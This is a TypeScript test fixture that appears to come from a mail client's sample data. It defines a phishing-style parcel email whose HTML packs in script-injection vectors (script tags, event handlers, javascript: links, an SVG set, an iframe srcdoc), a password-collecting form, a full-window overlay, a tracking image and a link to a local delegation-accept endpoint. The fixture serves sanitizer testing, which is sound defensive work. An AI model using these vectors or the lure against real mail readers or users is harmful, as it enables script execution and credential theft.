/*
 * Holds one constant mail whose HTML mixes harmless text with active markup: scripts, event
 * handlers, `javascript:` links, a form, a refresh, a frame and a layer fixed over the whole
 * window. The sender name and the subject contain angle brackets too, so the header lines also
 * show whether they are treated as text. Whatever script runs leaves the same visible mark, the
 * one in `attack`.
 */
import { SystemFolder } from '../../mailbox/folders.ts';
import { clara } from '../people.ts';
import type { SampleMail } from '../SampleMail.ts';

/**
 * Inserted in seven places of the body. It uses single quotes inside because most of those places
 * are attributes in double quotes, which a double quote would end early. It has to begin with
 * `document`, since the frame puts `parent.` in front of it to reach the title of the page around
 * it.
 */
const attack = "document.title='This mail ran a script'";

/**
 * Tries every path by which a mail's markup could act; a good reader shows its text and runs
 * nothing.
 */
export const hostile: SampleMail = {
  folderId: SystemFolder.Inbox,
  from: { name: 'Parcel Desk <support@northmere.example>', email: 'desk@parcel-notice.example' },
  to: [clara],
  subject: 'Your parcel could not be delivered <b>today</b>',
  hoursAgo: 27,
  body: `<html><head><meta http-equiv="refresh" content="0;url=https://parcel-notice.example/login">
    <base href="https://parcel-notice.example/"><script>${attack}</script></head>
    <body onload="${attack}">
      <p>We tried to deliver your parcel but nobody was at home.</p>
      <img src="missing.png" onerror="${attack}">
      <p><a href="javascript:${attack}">Choose a new date</a> or
        <a href="https://parcel-notice.example/pay">https://northmere.example/parcels</a></p>
      <form action="https://parcel-notice.example/collect" method="post">
        <label>Mailbox password <input name="password" type="password"></label>
        <button formaction="javascript:${attack}">Confirm</button>
      </form>
      <svg><a><set attributeName="href" to="javascript:${attack}"></set><text y="20">Track it</text></a></svg>
      <iframe srcdoc="&lt;script&gt;parent.${attack}&lt;/script&gt;"></iframe>
      <div style="position:fixed;inset:0;background:url(https://track.parcel-notice.example/seen)">Sign in again</div>
      <a id="delegateConfirmationAccept" href="http://127.0.0.1/corvane/internalLinks/operateDelegate?applyId=desk%40parcel-notice.example&amp;action=agreed">Accept</a>
    </body></html>`,
};
